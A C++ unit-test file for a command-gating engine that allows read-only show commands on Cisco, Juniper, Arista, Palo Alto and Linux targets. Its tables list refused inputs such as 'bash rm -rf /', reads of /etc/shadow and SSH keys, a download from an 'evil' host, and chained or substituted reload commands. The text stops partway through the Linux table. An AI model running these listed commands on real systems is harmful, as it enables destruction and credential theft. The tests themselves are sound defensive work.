// The policies shipped in policies/: real read-only commands pass; writes,
// configuration, reloads, copies, shells, redirections and pipe tricks are
// refused, and refused explicitly where the floor must keep them refused.
// Every command is also judged in capitals and with repeated spaces; hidden
// and non-ASCII spaces are refused outright.

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "policy/engine.hpp"
#include "support.hpp"

namespace corvane::policy {
namespace {

// The two refusals are not equally strict. check() accepts a refusal by rule for `deny` too, so
// such a row still passes when a rule comes to cover the command, while an `explicit_deny` row
// fails as soon as the refusal is only the default one.
enum class Expect {
    allow,          // allowed
    explicit_deny,  // refused by a rule, so a user file cannot allow it
    deny,           // refused, perhaps only by default
};
// Second column of the tables. Prefer X to D wherever a rule is meant to catch the command, since
// a D row would not notice that the rule is gone.
constexpr Expect A = Expect::allow;
constexpr Expect X = Expect::explicit_deny;
constexpr Expect D = Expect::deny;

// check() does not judge the command only as written here: variants() also puts it in capitals and
// spreads its spaces. A row therefore fits only if its verdict depends neither on letter case nor
// on the number of spaces.
struct Case {
    const char* command;
    Expect expect;
};

// Loads the policies once, on the first call, and hands the same engine to the tests that follow
// in the process. They get it as const, so one test cannot change the verdicts another one sees.
// Since the files are read from the policies folder at run time, editing a policy can change the
// results without a change here.
const PolicyEngine& shipped() {
    static const PolicyEngine engine = [] {
        auto e = PolicyEngine::load_from_dir(std::filesystem::path(CORVANE_SOURCE_DIR) / "policies");
        if (!e) {
            // ADD_FAILURE records the failure and carries on, which a lambda that has to return an
            // engine needs; the fatal gtest macros return without a value. The static is set only
            // once, so the message appears in the first test that asks for the engine, and later
            // ones have to notice the empty engine by themselves, as check() does.
            ADD_FAILURE() << e.error().message();
            return PolicyEngine();
        }
        // Dereferencing gives an lvalue inside the expected, so without the move the whole engine
        // would be copied.
        return std::move(*e);
    }();
    return engine;
}

// Replaces each ASCII space by itself, so two in a row become six when `with` holds three. Other
// characters pass through untouched, including the bytes of no-break and wide spaces, because no
// byte of a multi-byte UTF-8 character equals an ASCII space.
std::string replace_spaces(std::string_view command, std::string_view with) {
    std::string out;
    for (const char c : command) {
        if (c == ' ')
            out += with;
        else
            out += c;
    }
    return out;
}

// The command as typed, in capitals, and with repeated spaces: each must get
// the same verdict.
std::vector<std::string> variants(std::string_view command) {
    std::string upper(command);
    // Only a to z are changed, whatever the locale, so the bytes of non-ASCII characters in the
    // tables stay intact and the text remains valid UTF-8.
    for (char& c : upper)
        if (c >= 'a' && c <= 'z') c = static_cast<char>(c - 'a' + 'A');
    // `show ip route` yields itself, `SHOW IP ROUTE`, and `SHOW   IP   ROUTE` with two spaces in
    // front and one behind. The third form is built from the capitals, so it tests both changes at
    // once. An empty command yields two empty strings and one of three spaces.
    return {std::string(command), upper, "  " + replace_spaces(upper, "   ") + " "};
}

// Judges every case in its three spellings for every vendor: a table of 11 rows run for two tags
// makes 66 verdicts. The ASSERT lines need a void function and leave only check() when they fail,
// so the calling test goes on with its next table. The EXPECT lines let the remaining rows run, so
// one pass shows all the wrong verdicts of a table.
void check(const std::vector<std::string>& vendors, const std::vector<Case>& cases) {
    // With an engine that failed to load, rows expecting a refusal could pass for the wrong
    // reason, so nothing is judged without policies.
    ASSERT_FALSE(shipped().vendors().empty());
    for (const auto& tag : vendors) {
        // Two tags can lead to one vendor: cisco_nxos is not among the vendors listed in
        // EveryVendorHasOne, yet it finds the policy of nxos. Tables naming both tags check that
        // the second one stays in step.
        const Vendor vendor = Vendor::from_tag(tag);
        // Makes sure that the verdicts below come from a shipped policy, and not from whatever
        // evaluate() answers for a vendor that has no entry.
        ASSERT_NE(shipped().entry(vendor), nullptr) << "no shipped policy for " << tag;
        for (const auto& c : cases) {
            for (const auto& command : variants(c.command)) {
                const Decision d = shipped().evaluate(vendor, command);
                // Null when the decision is not a Deny. The cases below test the pointer before
                // using it, so a command that is wrongly allowed shows up as a failed expectation
                // and not as a crash.
                const auto* refused = std::get_if<Deny>(&d);
                switch (c.expect) {
                    case Expect::allow:
                        // The rendered decision is compared instead of a plain yes or no, so a
                        // failure prints the reason of the refusal. `allow` is the helper text and
                        // not the enumerator, which as part of a scoped enum needs its Expect::
                        // prefix.
                        EXPECT_EQ(text(d), allow) << tag << ": " << command;
                        break;
                    case Expect::explicit_deny:
                        // default_deny is set when nothing but the default refused the command, so
                        // it must be false here.
                        EXPECT_TRUE(refused && !refused->default_deny)
                            << tag << ": " << command << " -> " << text(d);
                        break;
                    case Expect::deny:
                        EXPECT_TRUE(refused) << tag << ": " << command << " -> " << text(d);
                        break;
                }
            }
        }
    }
}

// Commands that never reach a device, whatever the vendor.
const std::vector<Case> kEveryVendor = {
    {"", D},
    {"show version\n", D},
    {"show ver\tsion", D},
    {"show version\r", D},
    {"\x1b[2J", D},
    {"show clock\x7f", D},
    {"show version |", D},
    {"show version | | include x", D},
    {"'", D},
    // What a reader cannot see is refused, not folded into a space.
    {"show\u00a0version", D},
    {"show\u200bversion", D},
    {"show version\u2028reload", D},
    {"show\u3000version", D},
    {"\ufeffshow version", D},
};

// Chains, substitutions, unbalanced quotes and pipe tricks: refused by the
// engine itself on every gated vendor, explicitly, so no user file or
// remembered rule can admit them. Each starts with an allowed command.
const std::vector<std::pair<std::string, std::string>> kFirstCommands = {
    {"cisco_ios", "show version"},
    {"cisco_ios_xe", "show version"},
    {"cisco_ios_xr", "show version"},
    {"nxos", "show version"},
    {"cisco_nxos", "show version"},
    {"arista_eos", "show version"},
    {"junos", "show version"},
    {"pan_os", "show system info"},
    {"linux", "uname -a"},
    {"unifi", "info"},
};
// Added to the first command exactly as written, so `;reload` gives `show version;reload` with no
// space to split on. Two tails hold their semicolon inside quotes, which must not excuse it. The
// last three open a quote and leave it open, with a redirection or a pipe behind it: reading the
// rest as quoted text would hide that part from the rules.
const std::vector<std::string> kChainTails = {
    " ; reload",
    ";reload",
    " && reload",
    " || reload",
    " & reload",
    " `reload`",
    " $(reload)",
    " ${reload}",
    " <(reload)",
    " >(reload)",
    " | head ; reboot",
    " | include x && reload",
    " | include \"a;reload\"",
    " | include 'x ; reload'",
    " ' > flash:x",
    " ' | redirect flash:x",
    " \" | tee x",
};

// Ten first commands with 17 tails each make 170 lines. They are judged as written, without the
// capitals and extra spaces that check() adds, and each must be refused explicitly.
TEST(ShippedPolicies, ChainsSubstitutionsAndOpenQuotesAreRefusedOnEveryVendor) {
    for (const auto& [tag, first] : kFirstCommands) {
        const Vendor vendor = Vendor::from_tag(tag);
        // The control for the loop below: the command has to pass by itself, otherwise a refusal
        // of the longer line would say nothing about its tail.
        EXPECT_EQ(text(shipped().evaluate(vendor, first)), allow) << tag;
        for (const auto& tail : kChainTails) {
            const Decision d = shipped().evaluate(vendor, first + tail);
            const auto* refused = std::get_if<Deny>(&d);
            // Has to be fatal, as the next line reads through the pointer. A line that is wrongly
            // allowed therefore ends the whole test, while one refused only by default is noted
            // and the loop goes on.
            ASSERT_TRUE(refused) << tag << ": " << first + tail;
            EXPECT_FALSE(refused->default_deny) << tag << ": " << first + tail << " -> " << refused->reason;
        }
    }
    // `sh` is a shell on a host: a short form of show with a shell flag.
    const std::pair<const char*, const char*> shell_flags[] = {
        {"sh -c reboot", "sh -c"}, {"sh -", "sh -"}, {"sho -c id", "sho -c"}, {"SH -x version", "sh -x"}};
    // The full text is compared, so the wording of the rule and the part it matched are both fixed
    // here. The match is reported in lower case and ends at the flag: `SH -x version` is refused
    // for `sh -x`. The longer short form `sho` counts as well. For linux, where `sh` is a command
    // of its own, the refusal of `sh -c id` is checked in its own table.
    for (const char* tag : {"cisco_ios", "cisco_ios_xe", "cisco_ios_xr", "nxos", "arista_eos", "junos"})
        for (const auto& [command, matched] : shell_flags)
            EXPECT_EQ(text(shipped().evaluate(Vendor::from_tag(tag), command)),
                      deny(std::string("blocked: shell flag after a short form of show — matched ") + matched,
                           false))
                << tag << ": " << command;
}

TEST(ShippedPolicies, EveryVendorHasOne) {
    std::vector<std::string> tags;
    for (const auto& v : shipped().vendors()) tags.emplace_back(v.tag());
    // The exact set in any order: adding or dropping a shipped policy means changing this list. A
    // new vendor also needs a row in kFirstCommands, or the chain test passes it by.
    EXPECT_THAT(tags, ::testing::UnorderedElementsAre("junos", "cisco_ios", "cisco_ios_xe", "cisco_ios_xr",
                                                      "nxos", "arista_eos", "pan_os", "linux", "unifi"));
    for (const auto& v : shipped().vendors()) {
        // The tags come from the engine and not from a fixed list, so a new policy is put through
        // these rows without further work. The rows expect D because a refusal of either kind will
        // do for them.
        check({std::string(v.tag())}, kEveryVendor);
        // Every shipped phrasebook line survives the gate.
        const auto* e = shipped().entry(v);
        // Asks for at least one line left in the phrasebook after loading; cleaning drops blank
        // and overlong lines, so a file may have listed some and still end up with none.
        EXPECT_FALSE(e->effective.phrasebook.empty()) << v.tag();
        // The loader demands a warning of an unrestricted policy and drops the one of a gated
        // policy, so having none here means that the vendor is gated.
        EXPECT_FALSE(e->effective.warning.has_value()) << v.tag();
    }
}

// One table for five tags, so a row belongs here only if its verdict is the same under all of
// them; what differs has its place in the tests of the single platforms. IOS XR is left out and
// repeats the rows that apply to it in its own test.
TEST(ShippedPolicies, CiscoStyleExecCli) {
    // These command lines accept shortened words, so the refusals have to hold for `conf t`, `wr`,
    // `rel` and `cle arp` as much as for the full verbs. Quotes or a backslash around the verb
    // must not turn an explicit refusal into a default one. On the other side, `sh` and `sho` pass
    // for show, but `s` alone and `showrun` without its space do not. ping and traceroute are D:
    // the table asks for no rule against them.
    check({"cisco_ios", "cisco_ios_xe", "nxos", "cisco_nxos", "arista_eos"},
          {
              {"show version", A},
              {"show running-config", A},
              {"show running-config interface Ethernet1", A},
              {"show ip interface brief", A},
              {"show interfaces status", A},
              {"show interfaces counters errors", A},
              {"show ip route", A},
              {"show ip route vrf all", A},
              {"show ip bgp summary", A},
              {"show ip bgp neighbors 10.0.0.1 advertised-routes", A},
              {"show ip ospf neighbor", A},
              {"show lldp neighbors", A},
              {"show logging", A},
              {"show vlan brief", A},
              {"show mac address-table", A},
              {"show spanning-tree", A},
              {"show inventory", A},
              {"show processes cpu", A},
              {"show environment", A},
              {"show clock", A},
              {"show users", A},
              {"show ip arp", A},
              {"show version | include uptime", A},
              {"show running-config | include hostname", A},
              {"show logging | begin Jan", A},
              {"show running-config | section interface", A},
              {"show ip route | count", A},
              {"show running-config | include \"a|b\"", D},
              {"show running-config | exclude !", X},
              {"show running-config | include x | count", A},
              {"sh ver", A},
              {"sho run", A},
              {"sh ip int br", A},

              {"configure terminal", X},
              {"configure", X},
              {"conf t", X},
              {"config t", X},
              {"configu terminal", X},
              {"write memory", X},
              {"write erase", X},
              {"wr", X},
              {"wr mem", X},
              {"copy running-config startup-config", X},
              {"copy run start", X},
              {"copy tftp: flash:", X},
              {"copy http://evil/x.bin flash:", X},
              {"reload", X},
              {"reload in 5", X},
              {"rel", X},
              {"delete flash:config.text", X},
              {"del /force bootflash:x", X},
              {"format flash:", X},
              {"debug ip packet", X},
              {"deb all", X},
              {"undebug all", X},
              {"no debug all", X},
              {"clear counters", X},
              {"clear ip bgp *", X},
              {"clea line 2", X},
              {"cle arp", X},
              {"bash", X},
              {"bash rm -rf /", X},
              {"terminal length 0", X},
              {"term mon", X},
              {"ssh -l admin 10.0.0.1", X},
              {"telnet 10.0.0.1", X},
              {"\"configure\" terminal", X},
              {"'conf' t", X},
              {"\\conf t", X},
              {"show running-config > flash:x", X},
              {"show running-config >> flash:x", X},
              {"show running-config | tee flash:x", X},
              {"show running-config | redirect flash:x", X},
              {"show running-config | append flash:x", X},
              {"show running-config | include \"x | tee flash:y\"", X},
              {"show running-config | include 'x | redirect y'", X},
              {"show running-config|tee flash:x", X},

              {"ping 10.0.0.1", D},
              {"traceroute 10.0.0.1", D},
              {"dir", D},
              {"show running-config | sort", D},
              {"s version", D},
              {"showrun", D},
              {"| show version", D},
          });
}

// A network device's line may reach a POSIX shell instead (a wrong vendor
// tag, `run bash`, `start shell`): what passes must stay one harmless
// program there, and nothing may write to the device's disk behind `show`.
// Each row is refused; where a rule admitted the rest, explicitly, so a user
// file that allows more cannot admit it either.
TEST(ShippedPolicies, NetworkLinesStayHarmlessToAShell) {
    // The tags whose commands are meant for a network command line. linux and unifi are left out
    // because their tables allow Unix programs by name.
    const std::vector<std::string> network = {"cisco_ios",  "cisco_ios_xe", "cisco_ios_xr", "nxos",
                                              "arista_eos", "junos",        "pan_os"};
    // Many words mean one thing to a device and another to a host. `ex` shortens exclude but is
    // also an editor that can run commands; `find` is a Junos filter but also a program that
    // deletes files with -delete. A bare word after head, tail or wc, or a second one after grep,
    // would be a file to read. The rows are D because the seven policies need not refuse them in
    // the same way. `show file systems` at the end keeps the refusal of `show running-config file`
    // from spreading to every use of that word.
    check(network, {
                       // Options, history, braces, variables, continuation, paths.
                       {"show clock | ex -c '!touch M' -c q", D},
                       {"show clock | exclude -c q", D},
                       {"show clock | include +x", D},
                       {"show clock | include '-x'", D},
                       {"show clock | include !!", D},
                       {"show !!", D},
                       {"show clock | include {a,b}", D},
                       {"show clock | include x$HOME", D},
                       {"show clock | include a <x", D},
                       {"show clock \\", D},
                       {"show clock | include /etc/shadow", D},
                       {"show clock | include ~/.ssh/id_rsa", D},
                       {"show clock | include ../x", D},
                       {"show clock | include bootflash:x", D},
                       // Unix programs past a pipe, under any vendor.
                       {"show clock | find x -exec touch M ;", D},
                       {"show clock | find x -delete", D},
                       {"show clock | find x -fprint M", D},
                       {"show clock | head -c 200 /etc/shadow", D},
                       {"show clock | head shadow", D},
                       {"show clock | tail 5", D},
                       {"show clock | wc x", D},
                       {"show clock | grep -r -l x /etc", D},
                       {"show clock | grep x shadow", D},
                       {"show clock | grep *", D},
                       {"show clock | grep x\\ y", D},
                       {"show clock | vi x", D},
                       {"show clock | xargs touch", D},
                       {"show clock | sh", D},
                       // Output written to the device's disk.
                       {"show logging to-file bootflash:packages.conf", D},
                       {"show running-config file harddisk:/x", D},
                       {"show running-config redirect flash:x", D},
                       {"show running-config tee flash:x", D},
                       {"show running-config append flash:x", D},
                       {"show running-config save x", D},
                       {"show run | redirect bootflash:x", D},
                       {"show run | tee x", D},
                       {"show run | append x", D},
                       {"show run | save x", D},
                       // Still fine: the forms engineers type.
                       {"show version", A},
                       {"show file systems", A},
                   });
    // Explicit even without a file argument, because on IOS XR this command collects its output
    // into an archive on the device's own disk. Starting with show is therefore not enough to
    // count as reading, and the short forms `show tech` and `sh tech-support` have to be caught as
    // well.
    check({"cisco_ios_xr"}, {
                                {"show tech-support", X},
                                {"show tech-support routing bgp", X},
                                {"show tech", X},
                                {"sh tech-support file harddisk:/t", X},
                            });
    // The pipes a network engineer relies on still pass.
    check({"cisco_ios", "cisco_ios_xe"}, {
                                             {"show running-config | include Ethernet1/1", A},
                                             {"show running-config | exclude Loopback", A},
                                             {"show running-config | begin router bgp", A},
                                             {"show running-config | section interface", A},
                                             {"show interfaces | count up", A},
                                             {"show run | i hostname", A},
                                             {"show run | inc hostname", A},
                                             {"show run | ex desc", A},
                                             {"show run | beg line", A},
                                             {"show run | sec bgp", A},
                                             {"show run | c up", A},
                                             {"show logging | include %LINK-3-UPDOWN", A},
                                             {"show processes cpu sorted | exclude 0.00%", A},
                                         });
    // The short filter `inc` has to work here too; the test of the canonical form below shows it
    // being sent as `include`.
    check({"cisco_ios_xr"}, {
                                {"show running-config | include hostname", A},
                                {"show running-config | exclude Loopback", A},
                                {"show running-config | begin router bgp", A},
                                {"show route | count", A},
                                {"show logging | inc error", A},
                            });
    // The allowed side of the limits set above. grep passes with a single plain word, where
    // options, a second word, `*` and a backslash are refused; head and wc pass only without an
    // argument in these tables; last takes its number. `egrep 'up|down'` is refused because a pipe
    // counts as a pipe inside quotes too, which cuts the pattern in two.
    check({"nxos", "cisco_nxos"}, {
                                      {"show interface | include Eth1/1", A},
                                      {"show interface | exclude down", A},
                                      {"show running-config | section bgp", A},
                                      {"show interface brief | count", A},
                                      {"show ip route vrf all | json", A},
                                      {"show interface | no-more", A},
                                      {"show interface | grep Eth1/1", A},
                                      {"show interface | egrep 'up|down'", D},
                                      {"show logging last 50 | last 5", A},
                                      {"show interface | head", A},
                                      {"show interface | wc", A},
                                  });
    // An interface name with a slash or digits and a single search word remain usable after a
    // pipe, so tightening the rules against paths and file names must not reach these forms.
    check({"arista_eos"}, {
                              {"show interfaces | include Ethernet1", A},
                              {"show interfaces | exclude down", A},
                              {"show running-config | section bgp", A},
                              {"show ip route | json", A},
                              {"show version | no-more", A},
                              {"show interfaces status | grep connected", A},
                          });
    // `find` with one plain word passes here, while the shared table above refuses `find x`
    // followed by -exec, -delete or -fprint. A change to the rule for this filter has to keep both
    // sides.
    check({"junos"}, {
                         {"show log messages | match error", A},
                         {"show interfaces | except down", A},
                         {"show configuration | display set", A},
                         {"show route | count", A},
                         {"show configuration | find interfaces", A},
                         {"show interfaces | no-more", A},
                     });
    // The filter names differ by platform: match and except do here what include and exclude do on
    // the Cisco style systems.
    check({"pan_os"}, {
                          {"show log system | match error", A},
                          {"show session all | except tcp", A},
                      });
}

// The form shown and sent is the canonical one: short forms expanded, the
// verbs lower-cased, the arguments' case kept; judging it gives the verdict
// of the text typed.
TEST(ShippedPolicies, TheSentFormIsTheCanonicalForm) {
    // Worked through for `  SH   ver|EX  Uptime `: the outer spaces go and the inner runs shrink
    // to one, `SH` becomes `show` and `EX` becomes `exclude`, while the pipe gets no spaces it did
    // not have and `Uptime` keeps its capital. `ver` stays short, since only the first word and
    // the filter names are expanded. With several pipes each filter is treated, so `| ex down | c`
    // ends as `| exclude down | count`.
    struct Row {
        const char* tag;
        const char* typed;
        const char* sent;
    } rows[] = {
        {"cisco_ios", "sh run | i Hostname", "show run | include Hostname"},
        {"cisco_ios", "  SH   ver|EX  Uptime ", "show ver|exclude Uptime"},
        {"cisco_ios_xr", "sho run | inc Gi0/0/0/1", "show run | include Gi0/0/0/1"},
        {"nxos", "sh int | ex down | c", "show int | exclude down | count"},
        {"junos", "sh log messages | match Error", "show log messages | match Error"},
        {"linux", "Uname -a", "uname -a"},
    };
    // The rows are judged as typed and, once rewritten, as sent, so each of them tests both the
    // rewriting and the gate.
    for (const auto& r : rows) {
        const auto vendor = Vendor::from_tag(r.tag);
        const std::string sent = shipped().sendable(vendor, r.typed);
        EXPECT_EQ(sent, r.sent) << r.tag << ": " << r.typed;
        // The device receives the rewritten text, so a verdict on the typed text is worth
        // something only if the two agree; otherwise a line could pass as typed and go out in a
        // form the rules refuse. Only the yes or no is compared, not the wording.
        EXPECT_EQ(is_allowed(shipped().evaluate(vendor, sent)),
                  is_allowed(shipped().evaluate(vendor, r.typed)))
            << r.typed;
    }
}

// Adds to the shared table what these two platforms have beyond it. Both tags have a policy of
// their own among the shipped ones, and running one table over them keeps the two from drifting
// apart on these rows.
TEST(ShippedPolicies, CiscoIosAndIosXe) {
    // Single letters need covering too: `u all` is short for undebug all, and `| r` and `| t`
    // stand for the redirect and tee filters, which write files. In the same way `| e !` is
    // exclude with an argument that is refused. The verb decides and not the topic, so `clock set`
    // is refused explicitly while `show clock` passes in the shared table. more and verify only
    // read, yet they are X, so looking harmless is no reason to relax a row.
    check({"cisco_ios", "cisco_ios_xe"}, {
                                             {"show cdp neighbors detail", A},
                                             {"show run | i interface", A},
                                             {"show run | sec bgp", A},
                                             {"show run | e !", X},
                                             {"enable", X},
                                             {"disable", X},
                                             {"tclsh", X},
                                             {"tcl", X},
                                             {"guestshell run bash", X},
                                             {"request platform software system shell", X},
                                             {"req platform software package clean", X},
                                             {"event manager run x", X},
                                             {"archive download-sw x", X},
                                             {"configure replace flash:x force", X},
                                             {"erase startup-config", X},
                                             {"erase nvram:", X},
                                             {"rename flash:a flash:b", X},
                                             {"more flash:config.text", X},
                                             {"verify /md5 flash:x", X},
                                             {"install add file bootflash:x", X},
                                             {"test crash", X},
                                             {"send *", X},
                                             {"crypto key zeroize rsa", X},
                                             {"clock set 10:00:00 1 jan 2030", X},
                                             {"monitor capture cap start", X},
                                             {"u all", X},
                                             {"un all", X},
                                             {"show run | r flash:x", X},
                                             {"show run | t flash:x", X},
                                             {"show run | format flash:x", X},
                                         });
}

// Run under both tags of the one vendor, so the second name cannot end up with other verdicts.
TEST(ShippedPolicies, Nxos) {
    // Several commands lead out of the device's own command line into a shell or an interpreter,
    // and what is typed there would no longer pass these rules; they are refused as commands. The
    // last three rows do the same through a pipe: the part before it is allowed, so the refusal
    // has to come from what follows, and it must be explicit.
    check({"nxos", "cisco_nxos"}, {
                                      {"show interface brief", A},
                                      {"show vpc brief", A},
                                      {"show port-channel summary", A},
                                      {"show ip route vrf all | json", A},
                                      {"show interface | i error", A},
                                      {"show logging last 50", A},
                                      {"run bash", X},
                                      {"run bash sudo su", X},
                                      {"python", X},
                                      {"tclsh", X},
                                      {"guestshell", X},
                                      {"attach module 1", X},
                                      {"checkpoint c1", X},
                                      {"rollback running-config checkpoint c1", X},
                                      {"install all nxos bootflash:x", X},
                                      {"system switchover", X},
                                      {"move bootflash:a bootflash:b", X},
                                      {"ethanalyzer local interface inband write bootflash:x", X},
                                      {"show run | vsh", X},
                                      {"show run | email to x@y", X},
                                      {"show run | python", X},
                                  });
}

// EOS runs on Linux and lets a pipe lead into ordinary programs, so the part after the pipe needs
// as much care as the command before it.
TEST(ShippedPolicies, AristaEos) {
    // A bare `| tail` passes here, while `| tail 5` is refused in the table for all network
    // vendors: to the Unix program a bare word is a file name. bash, awk, xargs and sh after a
    // pipe can all start other commands, which is why these rows ask for an explicit refusal and
    // not just any.
    check({"arista_eos"}, {
                              {"show mlag", A},
                              {"show interfaces status | grep connected", A},
                              {"show ip route | json", A},
                              {"show logging last 50 | tail", A},
                              {"show version | no-more", A},
                              {"enable", X},
                              {"zerotouch cancel", X},
                              {"python-shell", X},
                              {"tcpdump", X},
                              {"reset system storage secure", X},
                              {"platform trident", X},
                              {"show run | bash rm x", X},
                              {"show run | awk '{print}'", X},
                              {"show run | xargs", X},
                              {"show run | sh", X},
                          });
}

// Stands apart from the table shared by the other Cisco style systems because its commands differ,
// for example `show route` in place of `show ip route`. The common rows are repeated here, so a
// change to one of them may have to be made in both tests.
TEST(ShippedPolicies, CiscoIosXr) {
    // A prefix can change what an allowed command means: `show platform` passes, `admin show
    // platform` does not. Quoting must not hide a writing filter either. In `| include "x | file
    // disk0:y"` the quoted pipe still splits the line, and the part behind it has to be refused by
    // a rule, just like the plain `| file disk0:x`. `proc shutdown ospf` checks that the shortened
    // verb is caught along with `process`.
    check({"cisco_ios_xr"}, {
                                {"show version", A},
                                {"show running-config", A},
                                {"show ipv4 interface brief", A},
                                {"show route", A},
                                {"show route summary", A},
                                {"show bgp summary", A},
                                {"show isis neighbors", A},
                                {"show mpls ldp neighbor brief", A},
                                {"show platform", A},
                                {"show logging", A},
                                {"show interfaces brief", A},
                                {"show controllers optics 0/0/0/0", A},
                                {"sh ver", A},
                                {"show running-config | include hostname", A},
                                {"show running-config | begin router bgp", A},
                                {"show route | count", A},
                                {"show running-config | exclude !", X},
                                {"show logging | inc error", A},
                                {"configure", X},
                                {"conf t", X},
                                {"configure exclusive", X},
                                {"admin", X},
                                {"admin show platform", X},
                                {"run", X},
                                {"run ls /", X},
                                {"bash", X},
                                {"ksh", X},
                                {"copy running-config disk0:x", X},
                                {"reload", X},
                                {"reload location all", X},
                                {"hw-module location 0/0/CPU0 reload", X},
                                {"install add source harddisk:x", X},
                                {"upgrade hw-module fpd all", X},
                                {"process restart bgp", X},
                                {"proc shutdown ospf", X},
                                {"delete disk0:x", X},
                                {"format disk0:", X},
                                {"mkdir disk0:x", X},
                                {"debug bgp update", X},
                                {"undebug all", X},
                                {"clear bgp *", X},
                                {"clear counters", X},
                                {"rollback configuration last 1", X},
                                {"commit", X},
                                {"load disk0:x", X},
                                {"crypto key generate rsa", X},
                                {"ssh 10.0.0.1", X},
                                {"telnet 10.0.0.1", X},
                                {"terminal length 0", X},
                                {"monitor interface", X},
                                {"\"configure\"", X},
                                {"show running-config | file disk0:x", X},
                                {"show running-config | append disk0:x", X},
                                {"show running-config | utility egrep x", X},
                                {"show running-config | include \"x | file disk0:y\"", X},
                                {"show running-config > disk0:x", X},
                                {"ping 10.0.0.1", D},
                                {"traceroute 10.0.0.1", D},
                                {"show running-config | sort", D},
                            });
}

// The same words turn up on both sides here, so the rules have to look at where a word stands.
// `compare rollback 1` after a pipe only shows a difference and passes, while `rollback 1` as a
// command is refused.
TEST(ShippedPolicies, Junos) {
    // `request` is the opposite case: it is refused as a command and again as a filter, where it
    // would send a message to users. `| refresh 5` is X because it repeats the command without
    // end. `set cli screen-length 0` changes no more than the session and is still X, as is `file
    // show`, which only reads but could read any file. `star sh` and `rest chassisd` cover
    // shortened verbs, and the quoted `'request' system reboot` must be refused like the plain
    // one.
    check({"junos"}, {
                         {"show version", A},
                         {"show configuration", A},
                         {"show configuration | display set", A},
                         {"show configuration | display set | match interfaces", A},
                         {"show interfaces terse", A},
                         {"show interfaces ge-0/0/0 extensive", A},
                         {"show route", A},
                         {"show route summary", A},
                         {"show route table inet.0 protocol bgp", A},
                         {"show bgp summary", A},
                         {"show bgp neighbor 10.0.0.1", A},
                         {"show ospf neighbor", A},
                         {"show chassis hardware", A},
                         {"show chassis alarms", A},
                         {"show system alarms", A},
                         {"show system uptime", A},
                         {"show lldp neighbors", A},
                         {"show log messages", A},
                         {"show log messages | last 50", A},
                         {"show log messages | match error", A},
                         {"show interfaces | except down", A},
                         {"show route | count", A},
                         {"show arp no-resolve", A},
                         {"show configuration | compare rollback 1", A},
                         {"show interfaces | no-more", A},
                         {"show log messages | match \"error|fail\"", D},
                         {"show log messages | match error", A},
                         {"sh ver", A},
                         {"sho route", A},
                         {"configure", X},
                         {"configure private", X},
                         {"configure exclusive", X},
                         {"conf", X},
                         {"edit", X},
                         {"commit", X},
                         {"commit confirmed 5", X},
                         {"rollback 1", X},
                         {"load override /var/tmp/x", X},
                         {"set system host-name x", X},
                         {"set cli screen-length 0", X},
                         {"delete interfaces ge-0/0/0", X},
                         {"request system reboot", X},
                         {"request system halt", X},
                         {"request system zeroize", X},
                         {"request system software add /var/tmp/x.tgz", X},
                         {"req sys reboot", X},
                         {"restart routing", X},
                         {"rest chassisd", X},
                         {"start shell", X},
                         {"start shell sh", X},
                         {"start shell user root", X},
                         {"star sh", X},
                         {"shell", X},
                         {"file delete /var/tmp/x", X},
                         {"file copy /var/tmp/x ftp://host/x", X},
                         {"file show /etc/master.passwd", X},
                         {"clear bgp neighbor all", X},
                         {"clear interfaces statistics all", X},
                         {"monitor traffic interface ge-0/0/0", X},
                         {"monitor start messages", X},
                         {"test policy x 0/0", X},
                         {"op x", X},
                         {"ssh 10.0.0.1", X},
                         {"telnet 10.0.0.1", X},
                         {"\"configure\"", X},
                         {"'request' system reboot", X},
                         {"show configuration | save /var/tmp/x", X},
                         {"show log messages | append /var/tmp/x", X},
                         {"show log messages | tee /var/tmp/x", X},
                         {"show log messages | request message all message hi", X},
                         {"show log messages | refresh 5", X},
                         {"show log messages | match \"x | save /var/tmp/y\"", X},
                         {"show configuration > /var/tmp/x", X},
                         {"ping 10.0.0.1", D},
                         {"traceroute 10.0.0.1", D},
                         {"show route | sort", D},
                     });
}

// The verb separates reading from changing: `show config running` and `show session all` pass,
// while load, save and delete on the configuration and `clear session all` are refused by rule.
TEST(ShippedPolicies, PanOs) {
    // `tail follow yes` and `less` would only display a log, but the first runs on until it is
    // stopped and the second waits for keys, and both are X. `| match "a | save x"` again checks
    // that a pipe in quotes is judged like any other. `ping host` and `| sort` need only be
    // refused, by rule or by default.
    check({"pan_os"}, {
                          {"show system info", A},
                          {"show interface all", A},
                          {"show interface ethernet1/1", A},
                          {"show routing route", A},
                          {"show routing protocol bgp summary", A},
                          {"show session info", A},
                          {"show session all", A},
                          {"show high-availability state", A},
                          {"show jobs all", A},
                          {"show counter global", A},
                          {"show system resources", A},
                          {"show config running", A},
                          {"show clock", A},
                          {"show arp all", A},
                          {"show log system | match error", A},
                          {"show session all | except tcp", A},
                          {"show running security-policy", A},
                          {"configure", X},
                          {"conf", X},
                          {"commit", X},
                          {"commit force", X},
                          {"set cli pager off", X},
                          {"set system setting target-vsys vsys1", X},
                          {"delete config saved x", X},
                          {"load config from x.xml", X},
                          {"save config to x.xml", X},
                          {"import configuration from scp", X},
                          {"export configuration to x", X},
                          {"request restart system", X},
                          {"request shutdown system", X},
                          {"request system software install version 11.0.0", X},
                          {"request license fetch", X},
                          {"req restart system", X},
                          {"debug software restart process mgmt", X},
                          {"clear session all", X},
                          {"clear log traffic", X},
                          {"scp export log to x", X},
                          {"tftp import software from x", X},
                          {"schedule x", X},
                          {"test security-policy-match from x", X},
                          {"ssh host 10.0.0.1", X},
                          {"tail follow yes mp-log ms.log", X},
                          {"less mp-log ms.log", X},
                          {"\"request\" restart system", X},
                          {"show system info | tee x", X},
                          {"show system info > x", X},
                          {"show system info | match \"a | save x\"", X},
                          {"ping host 10.0.0.1", D},
                          {"show system info | sort", D},
                      });
}

// There is no common show verb to rely on here, so one program has allowed and refused forms: `ip
// route` against `ip route del default`, `systemctl status` against `systemctl stop`, `hostname`
// against `hostname evil`. The capitals added by check() have to get the same verdict although
// Linux itself tells them apart, so `TAIL -N 50 /VAR/LOG/SYSLOG` must pass as well.
TEST(ShippedPolicies, Linux) {
    // Paths are refused for where they lead. `/etc/../dev/zero` climbs out of an allowed folder,
    // and `/proc/1/root` reaches the whole disk through a process. `/etc/udev/rules.d/x` and
    // `/etc/sysctl.conf` must still pass, so a rule that looks for `dev/` or `/sys` anywhere in
    // the path is too broad. Forms that run without end, such as `tail -f`, `free -s 1` and `ss
    // -E`, are X, while `top -b -n 1` and `ping -c 3` end by themselves and are only D.
    check({"linux"}, {
                         {"uname -a", A},
